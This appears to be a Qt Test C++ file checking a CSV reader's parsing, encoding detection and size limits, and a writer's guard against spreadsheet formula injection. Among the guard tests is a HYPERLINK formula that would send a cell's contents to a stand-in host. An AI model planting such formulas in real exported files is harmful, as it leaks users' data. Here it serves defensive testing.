/*
 * Feeds CSV bytes from memory through CsvReader and checks the records, line numbers, separator,
 * encoding and refusals that come out. Qt Test runs a slot once for every row of the table built
 * by the slot of the same name ending in _data. Each run wraps its bytes in its own QBuffer and
 * pulls records with next(), so the cases share no state. What the reader reports about the whole
 * file is compared after next() has returned false. One test starts from CsvWriter instead, checks
 * the exact bytes it produces and reads them back to the original text.
 */
#include "exchange/CsvReader.h"
#include "exchange/Writers.h"

#include "TextTables.h"

#include <QBuffer>
#include <QStringDecoder>
#include <QStringEncoder>
#include <QTest>

#include <limits>

using namespace bv::exchange;
using bv::test::texts;

using Records = QList<QStringList>;
using Lines = QList<qint64>;

// Files as spreadsheet programs and address books write them, each read record by record.
class TestCsvReader : public QObject {
    Q_OBJECT
private slots:
    void readsRecords_data();
    void readsRecords();
    void chosenEncodingWins();
    void writtenCellsAreGuardedAndReadBack_data();
    void writtenCellsAreGuardedAndReadBack();
    void refusesRecordsBeyondItsLimits_data();
    void refusesRecordsBeyondItsLimits();
    void encodingThatFitsTheFile_data();
    void encodingThatFitsTheFile();
};

namespace {

Records recs(std::initializer_list<std::initializer_list<const char*>> list) {
    return bv::test::textRows(list);
}

// The encoder adds no byte order mark unless a flag asks for it, so the mark is put in front by
// hand. That lets one helper make both marked and unmarked files.
QByteArray utf16le(const QString& text, bool bom) {
    QStringEncoder encoder(QStringConverter::Utf16LE);
    QByteArray bytes = encoder.encode(text);
    return bom ? QByteArray("\xFF\xFE", 2) + bytes : bytes;
}

QByteArray utf16be(const QString& text) {
    QStringEncoder encoder(QStringConverter::Utf16BE);
    // encode() returns a proxy object, which the explicit QByteArray turns into bytes before they
    // are joined to the mark.
    return QByteArray("\xFE\xFF", 2) + QByteArray(encoder.encode(text));
}

} // namespace

void TestCsvReader::readsRecords_data() {
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<Records>("records");
    // The physical line, counted from 1, on which each record starts. It runs ahead of the record
    // number when a quoted value spans lines or lines are passed over.
    QTest::addColumn<Lines>("lines");
    QTest::addColumn<QString>("separator");
    QTest::addColumn<int>("encoding");
    QTest::addColumn<int>("problemAt"); // the record with a problem, or -1

    // Encodings are kept as int in this table, so the enum is cast here and again where the result
    // is compared.
    const int utf8 = int(Encoding::Utf8);
    QTest::newRow("comma, CRLF") << QByteArray("a,b,c\r\n1,2,3\r\n") << recs({{"a", "b", "c"}, {"1", "2", "3"}})
                                 << Lines{1, 2} << QStringLiteral(",") << utf8 << -1;
    QTest::newRow("semicolon, LF") << QByteArray("a;b;c\n1;2;3\n") << recs({{"a", "b", "c"}, {"1", "2", "3"}})
                                   << Lines{1, 2} << QStringLiteral(";") << utf8 << -1;
    // Two tabs in a row must give an empty value, not be merged, and the last record must come out
    // although no line break ends it.
    QTest::newRow("tab, no final line break")
        << QByteArray("a\tb\tc\n1\t\t3") << recs({{"a", "b", "c"}, {"1", "", "3"}}) << Lines{1, 2}
        << QStringLiteral("\t") << utf8 << -1;
    QTest::newRow("quotes holding separator, quotes and line breaks")
        << QByteArray("name,note\r\n\"Smith, John\",\"He said \"\"hi\"\"\r\nnext line\"\r\nLee,x\r\n")
        << recs({{"name", "note"}, {"Smith, John", "He said \"hi\"\r\nnext line"}, {"Lee", "x"}}) << Lines{1, 2, 4}
        << QStringLiteral(",") << utf8 << -1;
    // The mark must not end up in the first column's name. Its literal is closed before "First"
    // because F is a hex digit and would otherwise be taken into the escape.
    QTest::newRow("UTF-8 with byte order mark")
        << QByteArray("\xEF\xBB\xBF"
                      "First Name,Last Name\r\nJos\xC3\xA9,M\xC3\xBCller\r\n")
        << recs({{"First Name", "Last Name"}, {"José", "Müller"}}) << Lines{1, 2} << QStringLiteral(",") << utf8 << -1;
    QTest::newRow("UTF-16 LE with byte order mark, tabs (spreadsheet Unicode text)")
        << utf16le(QStringLiteral("First Name\tLast Name\r\nZoë\tÅberg\r\n"), true)
        << recs({{"First Name", "Last Name"}, {"Zoë", "Åberg"}}) << Lines{1, 2} << QStringLiteral("\t")
        << int(Encoding::Utf16LE) << -1;
    // With no mark to go by, the encoding has to be recognised from the bytes themselves.
    QTest::newRow("UTF-16 LE without byte order mark")
        << utf16le(QStringLiteral("First Name,Last Name\r\nZoë,Åberg\r\n"), false)
        << recs({{"First Name", "Last Name"}, {"Zoë", "Åberg"}}) << Lines{1, 2} << QStringLiteral(",")
        << int(Encoding::Utf16LE) << -1;
    QTest::newRow("UTF-16 BE with byte order mark")
        << utf16be(QStringLiteral("a;b\r\n\u00E9t\u00E9;\u20AC\r\n")) << recs({{"a", "b"}, {"été", "€"}}) << Lines{1, 2}
        << QStringLiteral(";") << int(Encoding::Utf16BE) << -1;
    // A lone E9 followed by a semicolon is not valid UTF-8, which rules that encoding out. Bytes
    // 80, 92 and 93 are the euro sign and curly quotes in Windows-1252, where Latin-1 has control
    // codes.
    QTest::newRow("Windows-1252 (older spreadsheets)")
        << QByteArray("First Name;Last Name\r\nRen\xE9;M\xFCller \x80\r\n\x93Quoted\x94;O\x92Neil\r\n")
        << recs({{"First Name", "Last Name"}, {"René", "Müller €"}, {"\u201CQuoted\u201D", "O\u2019Neil"}})
        << Lines{1, 2, 3} << QStringLiteral(";") << int(Encoding::Windows1252) << -1;
    QTest::newRow("Excel's sep= line") << QByteArray("sep=;\r\na;b\r\n1;2\r\n") << recs({{"a", "b"}, {"1", "2"}})
                                       << Lines{2, 3} << QStringLiteral(";") << utf8 << -1;
    QTest::newRow("blank lines passed over") << QByteArray("a,b\r\n\r\n1,2\r\n\r\n") << recs({{"a", "b"}, {"1", "2"}})
                                             << Lines{1, 3} << QStringLiteral(",") << utf8 << -1;
    QTest::newRow("old Mac line ends") << QByteArray("a,b\r1,2\r") << recs({{"a", "b"}, {"1", "2"}}) << Lines{1, 2}
                                       << QStringLiteral(",") << utf8 << -1;
    // Both data lines hold as many commas as semicolons. Taking the comma would split 1,5 into two
    // values.
    QTest::newRow("decimal commas in a semicolon file")
        << QByteArray("name;amount\r\nSmith;1,5\r\nJones;2,75\r\n")
        << recs({{"name", "amount"}, {"Smith", "1,5"}, {"Jones", "2,75"}}) << Lines{1, 2, 3} << QStringLiteral(";")
        << utf8 << -1;
    QTest::newRow("blanks around unquoted values dropped, inside quotes kept")
        << QByteArray("a , b\r\n x ,\" y \"\r\n") << recs({{"a", "b"}, {"x", " y "}}) << Lines{1, 2}
        << QStringLiteral(",") << utf8 << -1;
    // A quote opens a quoted value only at the value's start. Here it is ordinary text; treated as
    // an opening quote it would swallow the comma and the line break.
    QTest::newRow("a quote inside an unquoted value")
        << QByteArray("a,b\r\n5\" disk,x\r\n") << recs({{"a", "b"}, {"5\" disk", "x"}}) << Lines{1, 2}
        << QStringLiteral(",") << utf8 << -1;
    QTest::newRow("text after a closing quote kept")
        << QByteArray("a,b\r\n\"12\" inch,x\r\n") << recs({{"a", "b"}, {"12 inch", "x"}}) << Lines{1, 2}
        << QStringLiteral(",") << utf8 << -1;
    // The text up to the end of the file is still returned as a record, with its problem set.
    // Index 1 is that second record.
    QTest::newRow("quote left open at the end")
        << QByteArray("a,b\r\n1,\"open\r\nrest") << recs({{"a", "b"}, {"1", "open\r\nrest"}}) << Lines{1, 2}
        << QStringLiteral(",") << utf8 << 1;
    // With nothing to judge by, the reader reports a comma and UTF-8.
    QTest::newRow("empty file") << QByteArray() << recs({}) << Lines{} << QStringLiteral(",") << utf8 << -1;
    // An opening quote with nothing after it still makes a record of one empty value, and that
    // record carries the problem.
    QTest::newRow("a lone quote") << QByteArray("\"") << recs({{""}}) << Lines{1} << QStringLiteral(",") << utf8 << 0;

    // A CR at the last byte of the first piece read and its LF at the first byte of the next.
    QByteArray split = "a,b\r\n";
    split += "x,";
    split += QByteArray(64 * 1024 - split.size() - 1, 'y');
    split += "\r\nz,w\r\n";
    QTest::newRow("CRLF across two pieces") << split
                                            << Records{texts({"a", "b"}),
                                                       {QStringLiteral("x"), QString(64 * 1024 - 8, QLatin1Char('y'))},
                                                       texts({"z", "w"})}
                                            << Lines{1, 2, 3} << QStringLiteral(",") << utf8 << -1;

    // A quoted field many pieces long, with quotes and line breaks in it.
    QString longText;
    for (int i = 0; i < 20000; ++i)
        longText += QStringLiteral("x\"\"y\n");
    QString expected = longText;
    // The reader gives back one quote for each doubled pair, so the expected text has four
    // characters a round instead of five.
    expected.replace(QStringLiteral("\"\""), QStringLiteral("\""));
    QTest::newRow("quoted field over many pieces")
        << (QStringLiteral("a,b\n\"") + longText + QStringLiteral("\",end\nq,r\n")).toUtf8()
        << Records{texts({"a", "b"}), {expected, QStringLiteral("end")}, texts({"q", "r"})} << Lines{1, 2, 20003}
        << QStringLiteral(",") << utf8 << -1;

    // A character of several bytes cut between two pieces.
    QByteArray cut = "a,b\n";
    // Four bytes plus 65,531 k's make 65,535, so C3 ends the first 64 KiB and A9 opens the next.
    // Decoding the pieces separately would spoil the é.
    cut += QByteArray(64 * 1024 - cut.size() - 1, 'k');
    cut += "\xC3\xA9,z\n";
    QTest::newRow("UTF-8 character across two pieces")
        << cut
        << Records{texts({"a", "b"}),
                   {QString(64 * 1024 - 5, QLatin1Char('k')) + QStringLiteral("é"), QStringLiteral("z")}}
        << Lines{1, 2} << QStringLiteral(",") << utf8 << -1;
}

void TestCsvReader::readsRecords() {
    QFETCH(QByteArray, file);
    QFETCH(Records, records);
    QFETCH(Lines, lines);
    QFETCH(QString, separator);
    QFETCH(int, encoding);
    QFETCH(int, problemAt);

    // QBuffer works on the array itself through a pointer, so file has to outlive both the buffer
    // and the reader.
    QBuffer buffer(&file);
    QVERIFY(buffer.open(QIODevice::ReadOnly));
    CsvReader reader(&buffer);
    Records read;
    Lines readLines;
    int problem = -1;
    SourceRow row;
    while (reader.next(row)) {
        // The size before the append is the index of the current record. If several records had
        // problems, the last would be the one kept.
        if (!row.problem.isEmpty())
            problem = int(read.size());
        read << row.values;
        readLines << row.line;
    }
    QCOMPARE(reader.separator(), separator.at(0));
    QCOMPARE(int(reader.encoding()), encoding);
    // A failed QCOMPARE leaves the function, so comparing the sizes first keeps the indexing below
    // within bounds.
    QCOMPARE(read.size(), records.size());
    for (qsizetype i = 0; i < records.size(); ++i)
        QCOMPARE(read[i], records[i]);
    QCOMPARE(readLines, lines);
    QCOMPARE(problem, problemAt);
    // Once next() has returned false without a refusal, every byte must have been counted,
    // including a byte order mark, blank lines and a sep= line.
    QCOMPARE(reader.bytesRead(), qint64(file.size()));
}

void TestCsvReader::chosenEncodingWins() {
    // Valid UTF-8 that the user says is Windows-1252 reads as Windows-1252.
    QByteArray file("a;b\r\nJos\xC3\xA9;x\r\n");
    QBuffer buffer(&file);
    QVERIFY(buffer.open(QIODevice::ReadOnly));
    // Both options are fixed, and both go against what the content suggests: the semicolon stays
    // inside the value, and the bytes C3 A9 become the two characters Ã and ©.
    CsvReader reader(&buffer, CsvOptions{Encoding::Windows1252, QLatin1Char(',')});
    SourceRow row;
    QVERIFY(reader.next(row));
    QCOMPARE(row.values, QStringList{QStringLiteral("a;b")});
    QVERIFY(reader.next(row));
    QCOMPARE(row.values, QStringList{QStringLiteral("JosÃ©;x")});
}

// The macro specialises a global Qt template, so it stands outside any function and ahead of the
// first use of Encoding as a column type.
Q_DECLARE_METATYPE(bv::exchange::Encoding)

void TestCsvReader::encodingThatFitsTheFile_data() {
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<Encoding>("chosen");
    QTest::addColumn<Encoding>("better");  // Detect: the chosen one fits
    QTest::addColumn<QString>("detected"); // the second record's first value, read with the encoding detected

    // The same names in three encodings: ü is FC in Windows-1252, 9F in Mac Roman and C3 BC in
    // UTF-8. Both single-byte forms are invalid as UTF-8.
    const QByteArray windows("Name;Ort\r\nJ\xFCrgen M\xFCller;K\xF6ln\r\n");
    const QByteArray mac("Name;Ort\r\nJ\x9Frgen M\x9Fller;K\x9Aln\r\n");
    const QByteArray utf8("Name;Ort\r\nJ\xC3\xBCrgen M\xC3\xBCller;K\xC3\xB6ln\r\n");
    const QString name = QStringLiteral("Jürgen Müller");
    QTest::newRow("Windows-1252 read as UTF-8") << windows << Encoding::Utf8 << Encoding::Windows1252 << name;
    QTest::newRow("Mac Roman read as UTF-8") << mac << Encoding::Utf8 << Encoding::MacRoman << name;
    // This is the hard case, as 9F and 9A are also letters in Windows-1252 (Ÿ and š). Nothing
    // fails to decode, so the choice has to rest on which reading is more plausible.
    QTest::newRow("Mac Roman read as Windows-1252") << mac << Encoding::Windows1252 << Encoding::MacRoman << name;
    QTest::newRow("UTF-8 read as Windows-1252") << utf8 << Encoding::Windows1252 << Encoding::Utf8 << name;
    QTest::newRow("UTF-8 read as UTF-8") << utf8 << Encoding::Utf8 << Encoding::Detect << name;
    QTest::newRow("Windows-1252 read so") << windows << Encoding::Windows1252 << Encoding::Detect << name;
    // Pure ASCII bytes mean the same in Mac Roman, Windows-1252 and UTF-8, so there is no reason
    // to suggest a change.
    QTest::newRow("ASCII read as Mac Roman")
        << QByteArray("Name\r\nAnn Lee\r\n") << Encoding::MacRoman << Encoding::Detect << QStringLiteral("Ann Lee");
    QTest::newRow("UTF-16 read as UTF-8")
        << utf16le(QStringLiteral("Name\r\nJürgen Müller\r\n"), false) << Encoding::Utf8 << Encoding::Utf16LE << name;
}

void TestCsvReader::encodingThatFitsTheFile() {
    QFETCH(QByteArray, file);
    QFETCH(Encoding, chosen);
    QFETCH(Encoding, better);
    QFETCH(QString, detected);
    QCOMPARE(betterEncoding(file, chosen), better);
    QBuffer buffer(&file);
    QVERIFY(buffer.open(QIODevice::ReadOnly));
    // No options are passed, so this reader detects the encoding by itself, whatever was chosen in
    // the row.
    CsvReader reader(&buffer);
    SourceRow row;
    // Both calls fill the same row, so after them it holds the second record. The first is just
    // the header.
    QVERIFY(reader.next(row) && reader.next(row));
    QCOMPARE(row.values.first(), detected);
}

void TestCsvReader::writtenCellsAreGuardedAndReadBack_data() {
    QTest::addColumn<QString>("text");
    // Qt Test turns the plain string literals in the rows below into QString, as these columns
    // need.
    QTest::addColumn<QString>("written"); // the cell as the file holds it
    // A cell that a spreadsheet could run as a formula gets an apostrophe in front and is put in
    // quotes.
    QTest::newRow("a formula") << "=1+1"
                               << "\"'=1+1\"";
    QTest::newRow("a formula that calls out") << "=HYPERLINK(\"http://x/?\"&B2,\"click\")"
                                              << "\"'=HYPERLINK(\"\"http://x/?\"\"&B2,\"\"click\"\")\"";
    QTest::newRow("a phone number with its plus") << "+49 30 1234"
                                                  << "\"'+49 30 1234\"";
    QTest::newRow("a negative number") << "-5"
                                       << "\"'-5\"";
    QTest::newRow("a minus alone") << "-"
                                   << "\"'-\"";
    QTest::newRow("an at sign") << "@SUM(A1:A9)"
                                << "\"'@SUM(A1:A9)\"";
    QTest::newRow("a tab first") << "\t=1"
                                 << "\"'\t=1\"";
    QTest::newRow("a carriage return first") << "\r=1"
                                             << "\"'\r=1\"";
    // Text that already has an apostrophe before a formula sign gets one more. Otherwise the
    // reader, which takes one away, would return =1+1 instead of '=1+1.
    QTest::newRow("a quote before a formula") << "'=1+1"
                                              << "\"''=1+1\"";
    QTest::newRow("quotes before a plus") << "''+49"
                                          << "\"'''+49\"";
    // No formula sign follows the apostrophe, so nothing is added, and the reader must leave this
    // one in place. The same goes for cells made of apostrophes alone.
    QTest::newRow("a quote before text") << "'quoted"
                                         << "'quoted";
    QTest::newRow("a quote alone") << "'"
                                   << "'";
    QTest::newRow("two quotes alone") << "''"
                                      << "''";
    QTest::newRow("a sign inside the text") << "Smith-Jones = partner"
                                            << "Smith-Jones = partner";
    // There is no apostrophe here, but the quotes are needed: the reader drops blanks around
    // unquoted values, and the leading one would be lost.
    QTest::newRow("a blank before a formula") << " =1"
                                              << "\" =1\"";
    QTest::newRow("empty") << ""
                           << "";
}

void TestCsvReader::writtenCellsAreGuardedAndReadBack() {
    QFETCH(QString, text);
    QFETCH(QString, written);
    QByteArray file;
    QBuffer out(&file);
    QVERIFY(out.open(QIODevice::WriteOnly));
    // The writer is a temporary, so it is gone by the end of this statement, before the buffer is
    // closed and the bytes are compared.
    CsvWriter(&out).writeRow({text, QStringLiteral("end")});
    out.close();
    QCOMPARE(file, QByteArray("\xEF\xBB\xBF" + written.toUtf8() + ",end\r\n"));

    QBuffer in(&file);
    QVERIFY(in.open(QIODevice::ReadOnly));
    // The separator is fixed to what the writer uses, so a tab inside a tested cell has no say in
    // it.
    CsvReader reader(&in, CsvOptions{Encoding::Detect, QLatin1Char(',')});
    SourceRow row;
    QVERIFY(reader.next(row));
    // The extra parentheses keep the macro from splitting its arguments at the comma inside the
    // braces.
    QCOMPARE(row.values, (QStringList{text, QStringLiteral("end")}));
    QVERIFY(!reader.next(row));
}

void TestCsvReader::refusesRecordsBeyondItsLimits_data() {
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<int>("records");     // read before the refusal
    QTest::addColumn<QString>("refusal"); // its start, or empty where the file is read whole
    // An upper bound on bytesRead(), which shows that a refusal comes early instead of after the
    // whole file.
    QTest::addColumn<qint64>("readAtMost");

    // Makes one record of n values, which takes n - 1 commas: fields(1000) sits exactly on the
    // limit and is accepted, fields(1001) is one over.
    const auto fields = [](int n) -> QByteArray { return QByteArray("c,").repeated(n - 1) + "c\r\n"; };
    const QByteArray header("First Name,Last Name\r\n");
    const QString columns = QStringLiteral("The record on line %1 has more than 1,000 columns");
    const QString length = QStringLiteral("The record that starts on line %1 is longer than 4,000,000 characters");
    // Stands for no bound, used where the file is meant to be read to its end.
    const qint64 all = std::numeric_limits<qint64>::max();
    QTest::newRow("1,000 columns") << fields(1000) << 1 << QString() << all;
    QTest::newRow("100,000 columns") << fields(100000) << 0 << columns.arg(1) << qint64(64 * 1024);
    QTest::newRow("a record of 1,001 values after good ones") << header + "Ann,Lee\r\n" + fields(1001) + "Bo,Ek\r\n"
                                                              << 2 << columns.arg(3) << qint64(64 * 1024);
    // The refusal ends the reading altogether. If the reader skipped to the next line instead, it
    // would go far past the first 64 KiB.
    QTest::newRow("two lines of commas") << QByteArray(3'000'000, ',') + "\r\n" + QByteArray(3'000'000, ',') << 0
                                         << columns.arg(1) << qint64(64 * 1024);
    // With "Ann," in front the record has 3,999,004 characters, just under the limit, which
    // applies to the record and not to a single value.
    QTest::newRow("a value of 3,999,000 characters") << header + "Ann," + QByteArray(3'999'000, 'x') + "\r\n"
                                                     << 2 << QString() << all;
    QTest::newRow("a value of 4,000,001 characters") << header + "Ann," + QByteArray(4'000'001, 'x') + "\r\nBo,Ek\r\n"
                                                     << 1 << length.arg(2) << qint64(9'000'000);
    // A short file with an open quote gives a record with a problem, but here the length limit is
    // reached first. The bound lies well under the 20,000,000 bytes available, so reading on to
    // look for the closing quote would fail the test.
    QTest::newRow("a quote left open") << header + "Ann,\"" + QByteArray(20'000'000, 'x') << 1 << length.arg(2)
                                       << qint64(9'000'000);
}

void TestCsvReader::refusesRecordsBeyondItsLimits() {
    QFETCH(QByteArray, file);
    QFETCH(int, records);
    QFETCH(QString, refusal);
    QFETCH(qint64, readAtMost);
    QBuffer buffer(&file);
    QVERIFY(buffer.open(QIODevice::ReadOnly));
    CsvReader reader(&buffer);
    int read = 0;
    SourceRow row;
    while (reader.next(row)) {
        // Records before the refusal must be free of problems: going over a limit is reported
        // through refusal(), not through the row.
        QVERIFY2(row.problem.isEmpty(), qPrintable(row.problem));
        ++read;
    }
    QCOMPARE(read, records);
    // Every string starts with an empty one, so the first half alone would accept an unexpected
    // refusal. The second half requires both texts to be empty or neither.
    QVERIFY2(reader.refusal().startsWith(refusal) && reader.refusal().isEmpty() == refusal.isEmpty(),
             qPrintable(reader.refusal()));
    // Asking again after the end or a refusal must give false once more, not resume in the middle
    // of the refused record.
    QVERIFY(!reader.next(row));
    // Reading stops at the record refused: the rest of the file is not read.
    QVERIFY2(reader.bytesRead() <= readAtMost, qPrintable(QString::number(reader.bytesRead())));
}

// Supplies a main() with a QCoreApplication and no GUI. The moc output is included after it
// because the Q_OBJECT class is defined in this source file and not in a header.
QTEST_GUILESS_MAIN(TestCsvReader)
#include "tst_csvreader.moc"
